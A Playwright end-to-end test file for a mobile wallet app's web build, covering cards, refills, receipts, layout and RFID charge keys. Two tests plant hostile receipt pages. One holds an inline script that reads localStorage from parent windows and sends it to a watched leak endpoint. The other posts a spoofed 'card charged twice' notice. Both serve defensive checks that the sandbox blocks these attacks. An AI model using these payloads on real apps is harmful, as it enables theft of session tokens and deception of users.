import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { Page, Request } from 'playwright-core';
import {
  allowPolicyViolations,
  animationsSettled,
  API,
  demoStackPerFile,
  PHONE_VIEWPORT,
  screenshot,
  WEB,
} from './support/harness.ts';
import { withUserFields } from './support/signed_in_shell.ts';
import { fillRefill } from './support/wallet_pages.ts';

const stack = demoStackPerFile();

const secretToken = { access: '', refresh: '' };

async function signIn(email = 'ann@example.com'): Promise<void> {
  const reply = await fetch(`${API}/api/v1/auth/login`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({ email, password: 'demo-password' }),
  });
  assert.ok(reply.ok, `login: ${String(reply.status)}`);
  const body = (await reply.json()) as { token: { access_token: string; refresh_token: string } };
  secretToken.access = body.token.access_token;
  secretToken.refresh = body.token.refresh_token;
}

interface WalletPage {
  page: Page;
  requests: Request[];
}

/** The app signed in (as Ann unless told), on the wallet reached from the Me tab. */
async function openWallet(options: { adyen?: boolean; email?: string } = {}): Promise<WalletPage> {
  await signIn(options.email);
  const context = await stack().browser.newContext({ viewport: PHONE_VIEWPORT, locale: 'en-GB' });
  const page = await context.newPage();
  const requests: Request[] = [];
  page.on('request', (request) => requests.push(request));
  if (options.adyen === true) {
    // Ann's account offers MobilePay here, as the back end says for accounts that have it.
    await withUserFields(page, () => ({ payment_methods: [{ name: 'MOBILE_PAY' }] }));
  }
  await page.goto(WEB, { waitUntil: 'domcontentloaded' });
  const entries: [string, string][] = [
    ['com.zolvo.app.didCompleteOnboardingStep', JSON.stringify(['bool', true])],
    ['com.zolvo.app.didNudgeUserPermissions', JSON.stringify(['bool', true])],
    ['com.zolvo.app.accessToken', JSON.stringify(['string', secretToken.access])],
    ['com.zolvo.app.refreshToken', JSON.stringify(['string', secretToken.refresh])],
    ['com.zolvo.app.baseUrlOverride.api', JSON.stringify(['string', API])],
    ['com.zolvo.app.defaultDirectPayMethod', JSON.stringify(['string', 'card'])],
  ];
  await page.evaluate((pairs) => {
    for (const [key, value] of pairs) localStorage.setItem(`zolvo:${key}`, value);
  }, entries);
  for (let attempt = 1; ; attempt++) {
    await page.reload();
    try {
      await page.getByRole('tab', { name: 'Me' }).click({ timeout: 20_000 });
      break;
    } catch (error) {
      if (attempt === 2) throw error;
    }
  }
  await page
    .getByTestId('me-screen')
    .getByRole('button', { name: /^Personal Wallet/ })
    .click();
  await page.getByTestId('wallet-main-screen').waitFor();
  // Ann has saved cards; the other sample users have none.
  if (options.email === undefined) await page.getByTestId('wallet-card').first().waitFor();
  else await page.getByTestId('transaction-row').first().waitFor();
  return { page, requests };
}

const cardNames = (page: Page) => page.getByTestId('wallet-card').allTextContents();

test('a card added through the card field is listed in the wallet', async () => {
  const { page } = await openWallet();
  await page.getByRole('button', { name: 'Add', exact: true }).first().click();
  const screen = page.getByTestId('stripe-add-card-screen');
  await screen.waitFor();
  const addCard = screen.getByRole('button', { name: 'Add card' });
  assert.equal(await screen.getByPlaceholder('The name on the card').isDisabled(), true);
  await screen.getByLabel('Card number').fill('4242 4242 4242 4242');
  await screen.getByLabel('MM/YY').fill('12/39');
  await screen.getByLabel('CVC').fill('123');
  // A complete card and no name yet: the button waits for the name.
  assert.equal(await addCard.isDisabled(), true);
  await screen.getByPlaceholder('The name on the card').fill('Weekend car');
  await addCard.click();
  await screen.waitFor({ state: 'detached' });
  await page.getByText('Your card has been added to your account.').waitFor();
  await page.waitForFunction(() =>
    [...document.querySelectorAll('[data-testid="wallet-card"]')].some((el) =>
      el.textContent.includes('Weekend car'),
    ),
  );
  assert.ok((await cardNames(page)).some((text) => text.includes('Weekend car')));
  await screenshot(page, 'wallet_card_added');

  // Deleting asks first; "Cancel" keeps the card, "Delete" removes it.
  const added = page.getByTestId('wallet-card').filter({ hasText: 'Weekend car' });
  await added.getByRole('button', { name: 'Delete' }).click();
  await page.getByRole('button', { name: 'Cancel' }).click();
  assert.equal(await added.count(), 1);
  await added.getByRole('button', { name: 'Delete' }).click();
  await page.getByRole('dialog').getByRole('button', { name: 'Delete' }).click();
  await added.waitFor({ state: 'detached' });
});

/** Refill now with the saved card that asks for 3-D Secure. */
async function startSecureRefill(page: Page, amount: string): Promise<void> {
  await fillRefill(page, amount, /Secure/);
  await page.getByTestId('refill-screen').getByRole('button', { name: 'Refill now' }).click();
  await page.getByTestId('stripe-payment-web-auth').waitFor();
  await page
    .frameLocator('iframe[title="Authorize transaction"]')
    .getByRole('heading', { name: 'Demo bank' })
    .waitFor();
  // Pressed in place: while the page slides in, the frame's content moves under the pointer.
  await animationsSettled(page);
}

test('refill with a saved card through the bank page: success closes the page and the balance follows', async () => {
  const { page } = await openWallet();
  const before = await page.getByTestId('wallet-card-balance').last().textContent();
  await startSecureRefill(page, '125');
  await page
    .frameLocator('iframe[title="Authorize transaction"]')
    .getByRole('link', { name: 'Complete authentication' })
    .click();
  await page.getByTestId('refill-screen').waitFor({ state: 'detached' });
  await page.getByText('You successfully deposited to your Wallet.').waitFor();
  // The wallet polls the team until the booked deposit shows.
  await page.waitForFunction(
    (old) =>
      [...document.querySelectorAll('[data-testid="wallet-card-balance"]')].at(-1)?.textContent !==
      old,
    before,
    { timeout: 15_000 },
  );
  assert.match((await page.getByTestId('wallet-card-balance').last().textContent()) ?? '', /375/);
  await page.getByText('Deposit').first().waitFor();
});

test('cancelling the bank page leaves the refill page open and says nothing', async () => {
  const { page } = await openWallet();
  await startSecureRefill(page, '60');
  await page.getByTestId('stripe-payment-web-auth').getByRole('button', { name: 'Back' }).click();
  await page.getByTestId('stripe-payment-web-auth').waitFor({ state: 'detached' });
  const refill = page.getByTestId('refill-screen');
  await refill.getByRole('button', { name: 'Refill now' }).waitFor();
  assert.equal(await refill.getByRole('button', { name: 'Refill now' }).isEnabled(), true);
  assert.equal(await page.getByRole('alert').count(), 0);
  assert.equal(await page.getByText('Error', { exact: true }).count(), 0);
});

test('the receipt page opens signed in without a token in any address', async () => {
  const { page, requests } = await openWallet();
  await page.getByTestId('transaction-row').first().click();
  const receipt = page.getByTestId('receipt-web-view');
  await receipt.waitFor();
  await receipt.frameLocator('iframe[title="Receipt"]').getByText('Of which VAT (25%)').waitFor();
  const withToken = requests.filter((r) => r.url().includes(secretToken.access));
  assert.deepEqual(
    withToken.map((r) => r.url()),
    [],
  );
  const pageRead = requests.find((r) => new URL(r.url()).pathname.startsWith('/demo/receipts/'));
  assert.ok(pageRead);
  assert.equal((await pageRead.allHeaders()).authorization, `Bearer ${secretToken.access}`);
});

test("a receipt's script cannot read the app's storage from any way the receipt opens", async () => {
  const { page } = await openWallet();
  const context = page.context();
  // The policy blocks the receipt's inline script in the in-app frame, as it should.
  allowPolicyViolations(context, /Executing inline script violates/);
  // What the receipt's script could read, sent to an address the test watches.
  const leaks: string[] = [];
  await context.route(`${API}/leak**`, async (route) => {
    leaks.push(new URL(route.request().url()).searchParams.get('got') ?? '');
    await route.fulfill({ status: 204 });
  });
  const hostile =
    '<h1>Hostile receipt</h1><script>' +
    'const got = [];' +
    'for (const w of [window, parent, top, opener]) {' +
    '  try { got.push(Object.keys(w.localStorage).join(",")); } catch { got.push("denied"); }' +
    '}' +
    `fetch("${API}/leak?got=" + encodeURIComponent(got.join("|")), { mode: "no-cors" });` +
    '</script>';
  await context.route(/\/demo\/receipts\//, (route) =>
    route.fulfill({ contentType: 'text/html', body: hostile }),
  );
  await page.getByTestId('transaction-row').first().click();
  const receipt = page.getByTestId('receipt-web-view');
  await receipt.frameLocator('iframe[title="Receipt"]').getByText('Hostile receipt').waitFor();

  // "Open": a tab of its own whose only content is a frame without permissions.
  const opened = context.waitForEvent('page');
  await receipt.getByRole('button', { name: 'Open' }).click();
  const tab = await opened;
  await tab.frameLocator('iframe').getByText('Hostile receipt').waitFor();
  assert.equal(tab.url(), 'about:blank');
  assert.equal(await tab.locator('h1').count(), 0, "the receipt is not the tab's document");

  // "PDF": the reply is HTML, so nothing is handed on; the user is told.
  const tabsBefore = context.pages().length;
  await receipt.getByRole('button', { name: 'PDF' }).click();
  await page.getByText('An error occurred').first().waitFor();
  assert.ok(context.pages().length <= tabsBefore, 'no tab shows the reply');
  for (const p of context.pages()) assert.ok(!p.url().startsWith('blob:'), p.url());

  // Whatever ran, it read nothing of the app's.
  await page.waitForTimeout(500);
  for (const got of leaks) assert.doesNotMatch(got, /zolvo:/);
  await screenshot(tab, 'wallet_receipt_hostile_framed');
  await context.close();
});

test("a receipt's page cannot show notices that look like the app's own", async () => {
  const { page } = await openWallet();
  const context = page.context();
  // The receipt moves its frame on to a page of its back end's origin, which runs a script of
  // its own there and posts to the app as the app's framed pages do.
  let served = 0;
  await context.route(`${API}/receipt-toast`, async (route) => {
    served++;
    await route.fulfill({
      contentType: 'text/html',
      body:
        '<h1>Toasting receipt</h1><script>parent.postMessage(' +
        '{ channel: "Toaster", message: "Your card was charged twice" }, "*");</script>',
    });
  });
  await context.route(/\/demo\/receipts\//, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<meta http-equiv="refresh" content="0;url=${API}/receipt-toast"><p>Receipt</p>`,
    }),
  );
  await page.getByTestId('transaction-row').first().click();
  const receipt = page.getByTestId('receipt-web-view');
  await receipt.frameLocator('iframe[title="Receipt"]').getByText('Toasting receipt').waitFor();
  await page.waitForTimeout(800);
  assert.equal(served, 1);
  assert.equal(await page.getByText('Your card was charged twice').count(), 0);
  await screenshot(page, 'wallet_receipt_toast_refused');
  await context.close();
});

test('the transactions list pages and opens a receipt', async () => {
  const { page } = await openWallet();
  await page.getByRole('button', { name: 'See all' }).click();
  const list = page.getByTestId('wallet-transactions-list');
  await list.waitFor();
  await list.getByTestId('transaction-row').first().waitFor();
  // Measured once the page has slid in.
  await animationsSettled(page);
  // Every amount keeps a margin from the screen's edge.
  const margins = await list
    .getByTestId('transaction-amount')
    .evaluateAll((amounts) => amounts.map((a) => innerWidth - a.getBoundingClientRect().right));
  assert.ok(margins.length > 0 && margins.every((m) => m >= 16), margins.join(', '));
  const first = await list.getByTestId('transaction-row').first().textContent();
  await list.getByRole('button', { name: /next/i }).click();
  await page.waitForFunction(
    (old) =>
      document.querySelector(
        '[data-testid="wallet-transactions-list"] [data-testid="transaction-row"]',
      )?.textContent !== old,
    first,
  );
  await list.getByTestId('transaction-row').first().click();
  await page.getByTestId('receipt-web-view').waitFor();
});

/** Refill now with MobilePay, up to the provider's page. */
async function startMobilePayRefill(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Refill', exact: true }).click();
  const refill = page.getByTestId('refill-screen');
  await refill.waitFor();
  await refill.getByLabel('Amount').fill('80');
  await refill.getByTestId('refill-payment-method').click();
  await page.getByTestId('payment-method-sheet').getByRole('button', { name: 'MobilePay' }).click();
  await page.getByTestId('payment-method-sheet').waitFor({ state: 'detached' });
  await refill.getByRole('button', { name: 'Refill now' }).click();
  await provider(page).getByRole('heading', { name: 'MOBILE_PAY' }).waitFor();
  await animationsSettled(page);
}

/** "Refill now" once more, up to the provider's page. */
async function payAgain(page: Page): Promise<void> {
  await page.getByTestId('refill-screen').getByRole('button', { name: 'Refill now' }).click();
  await provider(page).getByRole('heading', { name: 'MOBILE_PAY' }).waitFor();
  await animationsSettled(page);
}

// The newest page: a closed one may still be sliding out.
const provider = (page: Page) =>
  page.getByTestId('adyen-payment-redirect-webview').last().locator('iframe').contentFrame();

test('a MobilePay refill: AUTHORISED succeeds, CANCELLED stays silent, REFUSED shows the error, PENDING a notice, a failed page the deposit error', async () => {
  const { page, requests } = await openWallet({ adyen: true });
  const confirmations = () =>
    requests.filter((r) => r.url().includes('/api/v1/wallet/adyen/payments/details/')).length;

  await startMobilePayRefill(page);
  await provider(page).getByRole('link', { name: 'Cancel' }).click();
  await page.getByTestId('adyen-payment-redirect-webview').waitFor({ state: 'detached' });
  // Confirmed with the back end, which says CANCELLED: the page stays, nothing is said.
  const refill = page.getByTestId('refill-screen');
  await refill.getByRole('button', { name: 'Refill now' }).waitFor();
  await page.waitForFunction(
    () => !document.querySelector('[data-testid="refill-screen"] [role="progressbar"]'),
  );
  assert.equal(confirmations(), 1);
  assert.equal(
    await page.getByText('An error occured. Please contact the support team.').count(),
    0,
  );

  await payAgain(page);
  await provider(page).getByRole('link', { name: 'Refuse' }).click();
  await page.getByText('An error occured. Please contact the support team.').waitFor();
  assert.equal(await refill.count(), 1);

  // Still pending at the provider: a notice, and the page stays.
  await payAgain(page);
  await provider(page).getByRole('link', { name: 'Leave pending' }).click();
  await page.getByText('Your payment is being processed.', { exact: false }).waitFor();
  assert.equal(await refill.count(), 1);

  // The provider's page failed: the deposit error is told without asking the back end.
  await payAgain(page);
  await provider(page).getByRole('link', { name: 'Fail' }).click();
  await page
    .getByText('Please try again later or contact the support team.', { exact: false })
    .waitFor();
  assert.equal(await refill.count(), 1);

  await payAgain(page);
  await provider(page).getByRole('link', { name: 'Approve' }).click();
  await refill.waitFor({ state: 'detached' });
  await page.getByText('You successfully deposited to your Wallet.').waitFor();
  assert.equal(confirmations(), 4);
});

test('automatic refill: marks what is missing, puts the switch back after a failed save, saves card and amount', async () => {
  const { page, requests } = await openWallet();
  await page.getByRole('button', { name: 'Refill', exact: true }).click();
  const refill = page.getByTestId('refill-screen');
  await refill.getByRole('tab', { name: 'Auto Refill' }).click();
  const toggle = refill.getByRole('switch');
  await toggle.click();
  assert.equal(await toggle.getAttribute('aria-checked'), 'false');
  // Both missing rows are marked.
  for (const row of ['auto-refill-amount', 'auto-refill-card']) {
    await page.waitForFunction(
      (id) =>
        document.querySelector(`[data-testid="${id}"] button`)?.className.includes('error') ===
        true,
      row,
    );
  }

  await refill.getByTestId('auto-refill-card').getByRole('button').click();
  const sheet = page.getByTestId('payment-method-sheet');
  // This tab lists cards only.
  assert.equal(await sheet.getByRole('button', { name: 'MobilePay' }).count(), 0);
  await sheet.getByRole('button', { name: /Everyday/ }).click();
  await sheet.waitFor({ state: 'detached' });
  await refill.getByTestId('auto-refill-amount').getByRole('button').click();
  const amountSheet = page.getByTestId('auto-refill-amount-sheet');
  await amountSheet.getByLabel('Amount').fill('150');
  await amountSheet.getByRole('button', { name: 'Save' }).click();
  await amountSheet.waitFor({ state: 'detached' });

  const teamEdit = `${API}/api/v1/teams/*`;
  await page.route(teamEdit, (route) =>
    route.request().method() === 'PATCH'
      ? route.fulfill({ status: 500, json: { message: 'The demo refuses this save.' } })
      : route.continue(),
  );
  await toggle.click();
  await page.waitForFunction(
    () => document.querySelector('[role="switch"]')?.getAttribute('aria-checked') === 'false',
  );
  await page.unroute(teamEdit);

  await toggle.click();
  // Read back from the team: the stored automatic refill is on now.
  await refill.getByText(/You have auto refill enabled/).waitFor();
  await page.waitForFunction(
    () => document.querySelector('[role="switch"]')?.getAttribute('aria-checked') === 'true',
  );
  const saves = requests.filter(
    (r) => r.method() === 'PATCH' && r.url().includes('/api/v1/teams/'),
  );
  assert.deepEqual(saves.at(-1)?.postDataJSON(), {
    auto_refill: '1',
    auto_refill_amount: 150,
    source_id: '71',
    source_type: 'stripe',
  });
});

test("the personal wallet's header: its title and balance on the brand's team colours", async () => {
  const { page } = await openWallet();
  const header = page.getByTestId('team-theme-header').last();
  await header.getByRole('heading', { name: 'Personal Wallet' }).waitFor();
  assert.match((await header.getByTestId('wallet-card-balance').textContent()) ?? '', /\d/);
  // The light Zolvo look's team header colours (its main gradient), in their order.
  const background = await header.evaluate((el) => getComputedStyle(el).backgroundImage);
  assert.match(background, /rgb\(255, 82, 82\), rgb\(255, 49, 98\)/);
  await header.getByRole('button', { name: 'Refill', exact: true }).waitFor();
  await header.getByRole('button', { name: 'Withdraw', exact: true }).waitFor();
  // On the wallet itself the wallet card leads nowhere.
  assert.equal(await header.getByTestId('wallet-card-panel').evaluate((el) => el.tagName), 'DIV');
  await screenshot(page, 'wallet_header_personal');
});

test("on a 320 × 640 phone the header shows Refill and Withdraw whole, above the page's body", async () => {
  const { page } = await openWallet();
  await page.setViewportSize({ width: 320, height: 640 });
  // The header takes its height from the screen's as the wallet opens.
  await page.goBack();
  await page.getByTestId('wallet-main-screen').waitFor({ state: 'detached' });
  await page
    .getByTestId('me-screen')
    .getByRole('button', { name: /^Personal Wallet/ })
    .click();
  const body = page.getByTestId('wallet-main-screen');
  await body.waitFor();
  await animationsSettled(page);
  await screenshot(page, 'wallet_header_320x640');
  const header = page.getByTestId('team-theme-header').last();
  const bodyTop = (await body.boundingBox())?.y ?? 0;
  for (const name of ['Refill', 'Withdraw']) {
    const button = header.getByRole('button', { name, exact: true });
    const box = await button.boundingBox();
    assert.ok(box !== null, name);
    assert.ok(
      box.y + box.height <= bodyTop,
      `${name} ends at ${String(box.y + box.height)}, the body starts at ${String(bodyTop)}`,
    );
    // Its lower edge is its own, not covered by the body.
    const hit = await button.evaluate(
      (el, y) => {
        const r = el.getBoundingClientRect();
        return el.contains(document.elementFromPoint(r.left + r.width / 2, y));
      },
      box.y + box.height - 2,
    );
    assert.ok(hit, name);
  }
});

test('scrolled, the collapsed title bar stays on top of the header and its buttons', async () => {
  const { page } = await openWallet();
  for (const width of [390, 320]) {
    await page.setViewportSize({ width, height: PHONE_VIEWPORT.height });
    // Scrolled to the end, by the page's own scrolling box.
    const scrolled = await page.getByTestId('wallet-main-screen').evaluate((el) => {
      let box: HTMLElement | null = el.parentElement;
      while (box !== null && getComputedStyle(box).overflowY !== 'auto') box = box.parentElement;
      if (box === null) return 0;
      box.scrollTop = box.scrollHeight;
      return box.scrollTop;
    });
    assert.ok(scrolled > 400, `the wallet scrolled only ${String(scrolled)} px`);
    await animationsSettled(page);
    const bar = page.getByTestId('scaffold-toolbar').last();
    const box = await bar.boundingBox();
    assert.ok(box !== null);
    assert.ok(box.y < 1, `the bar is at the top, not ${String(box.y)}`);
    // Whatever lies at the bar's centre and at its left and right thirds is the bar itself.
    for (const x of [box.x + box.width / 3, box.x + box.width / 2, box.x + (box.width * 2) / 3]) {
      const onBar = await bar.evaluate(
        (el, point) => el.contains(document.elementFromPoint(point.x, point.y)),
        { x, y: box.y + box.height / 2 },
      );
      assert.ok(onBar, `at ${String(width)} px, x ${String(x)}: something covers the bar`);
    }
    // Nor does any of the header's buttons show through it.
    for (const name of ['Refill', 'Withdraw']) {
      const button = page.getByRole('button', { name, exact: true });
      if (!(await button.isVisible())) continue;
      const at = await button.boundingBox();
      assert.ok(
        at === null || at.y >= box.y + box.height,
        `${name} shows in the bar at ${String(width)} px`,
      );
    }
    // The title reads white on the bar's colours.
    const title = bar.getByText('Personal Wallet', { exact: true });
    assert.equal(await title.evaluate((el) => getComputedStyle(el).color), 'rgb(255, 255, 255)');
    await screenshot(page, `wallet_scrolled_bar_${String(width)}`);
  }
});

test('charge keys: listed by name, a key opens its page to rename, block and delete it', async () => {
  const { page, requests } = await openWallet();
  const keys = page.getByTestId('wallet-charge-keys');
  await keys.getByText('Charge keys (RFID)').waitFor();
  await keys.getByRole('button', { name: 'Home key' }).waitFor();
  assert.equal(await keys.getByText('RFID-ANN-0901').count(), 0, 'the list shows names only');

  await keys.getByRole('button', { name: 'Spare key' }).click();
  const detail = page.getByTestId('charge-key-detail');
  await detail.getByText('RFID-ANN-0902').waitFor();
  await animationsSettled(page);
  await screenshot(page, 'wallet_charge_key_detail');
  // A blocked key offers to unblock it; the label follows the back end's answer.
  await detail.getByRole('button', { name: 'Unblock' }).click();
  await detail.getByRole('button', { name: 'Block', exact: true }).waitFor();

  await detail.getByRole('button', { name: 'Edit' }).click();
  const edit = page.getByTestId('charge-key-edit');
  const name = edit.getByTestId('charge-key-name');
  await name.fill('');
  assert.equal(await edit.getByRole('button', { name: 'Save' }).isDisabled(), true);
  await name.fill('Garage key');
  await edit.getByRole('button', { name: 'Save' }).click();
  await detail.getByText('Garage key').waitFor();

  // Deleting asks first; the dialog is dismissed once without sending anything.
  await detail.getByRole('button', { name: 'Delete' }).click();
  await page.getByText('Are you sure you want to delete this charge key?').waitFor();
  await page.keyboard.press('Escape');
  await page.getByText('Are you sure you want to delete this charge key?').waitFor({
    state: 'detached',
  });
  await detail.getByRole('button', { name: 'Delete' }).click();
  await page.getByRole('dialog').getByRole('button', { name: 'Delete' }).click();
  await page.getByText('The charge key has been deleted.').waitFor();
  await detail.waitFor({ state: 'detached' });
  await keys.getByRole('button', { name: 'Home key' }).waitFor();
  await page.waitForFunction(
    () => !document.querySelector('[aria-label="Garage key"], [aria-label="Spare key"]'),
  );
  const listed = await fetch(`${API}/api/v1/wallet/charge_point_auth_tokens`, {
    headers: { Authorization: `Bearer ${secretToken.access}` },
  });
  const body = (await listed.json()) as { data: { name: string }[] };
  assert.deepEqual(
    body.data.map((k) => k.name),
    ['Home key'],
  );

  // A new key by its printed number, named after the personal team and the keys Ann has.
  await keys.getByRole('button', { name: 'Add', exact: true }).click();
  await page.getByRole('button', { name: 'Enter key number manually' }).click();
  const add = page.getByTestId('add-charge-key');
  assert.equal(
    await add.getByTestId('charge-key-new-name').inputValue(),
    'Ann Driver charge key 2',
  );
  await add.getByTestId('charge-key-number').fill('1234567');
  await add.getByRole('button', { name: 'Pair charge key' }).click();
  await add.getByText('The length of the code should be 8, 14 or 20 characters.').waitFor();
  await add.getByTestId('charge-key-number').fill('0a1b2c3d');
  await add.getByRole('button', { name: 'Pair charge key' }).click();
  // A new key waits for the PIN: Ann has none yet, so she makes one, typed twice.
  await page
    .getByRole('heading', { name: 'Create a passcode for Wallet payments' })
    .waitFor({ timeout: 20_000 });
  for (const [step, next] of [
    ['Next', 'Repeat passcode'],
    ['Save passcode', undefined],
  ] as const) {
    const field = page.getByTestId('pin-field').last();
    await field.getByTestId('pin-box-0').click();
    await page.keyboard.type('4711', { delay: 40 });
    await page.getByRole('button', { name: step, exact: true }).click();
    if (next !== undefined) await page.getByRole('heading', { name: next }).waitFor();
  }
  await page.getByText('Your charge key was added.').waitFor();
  const created = requests
    .filter(
      (r) =>
        r.method() === 'POST' &&
        new URL(r.url()).pathname === '/api/v1/wallet/charge_point_auth_tokens',
    )
    .map((r) => (JSON.parse(r.postData() ?? '{}') as { pin?: string }).pin);
  assert.deepEqual(created, [undefined, '4711']);
  await add.waitFor({ state: 'detached' });
  await keys.getByRole('button', { name: 'Ann Driver charge key 2' }).click();
  await page.getByTestId('charge-key-detail').getByText('0A1B2C3D').waitFor();
});

test('a receipt e-mail before the address is verified: Fix now, verify with the code, then it is sent', async () => {
  const { page } = await openWallet({ email: 'dee@example.com' });
  await page.getByTestId('transaction-row').first().click();
  const receipt = page.getByTestId('receipt-web-view');
  await receipt.getByRole('button', { name: 'E-mail' }).click();
  await page.getByText('To receive emails, you must verify your email address.').waitFor();
  await page.getByRole('button', { name: 'Fix now' }).click();

  const profile = page.getByTestId('settings-profile');
  await profile.getByText('dee@example.com').waitFor();
  await profile.getByRole('button', { name: "I didn't receive an email" }).click();
  await page.getByText('Check your inbox to verify your email').waitFor();
  await page.getByRole('heading', { name: "We've emailed you a verification code" }).waitFor();
  await page.getByTestId('pin-box-0').last().click();
  await page.keyboard.type('123456');
  await profile.getByText('Verified').waitFor();
  await screenshot(page, 'wallet_fix_now_profile_verified');
  await page.getByRole('button', { name: 'Back' }).last().click();

  await receipt.getByRole('button', { name: 'E-mail' }).click();
  await page.getByText('You should receive the receipt in your email inbox shortly.').waitFor();
});
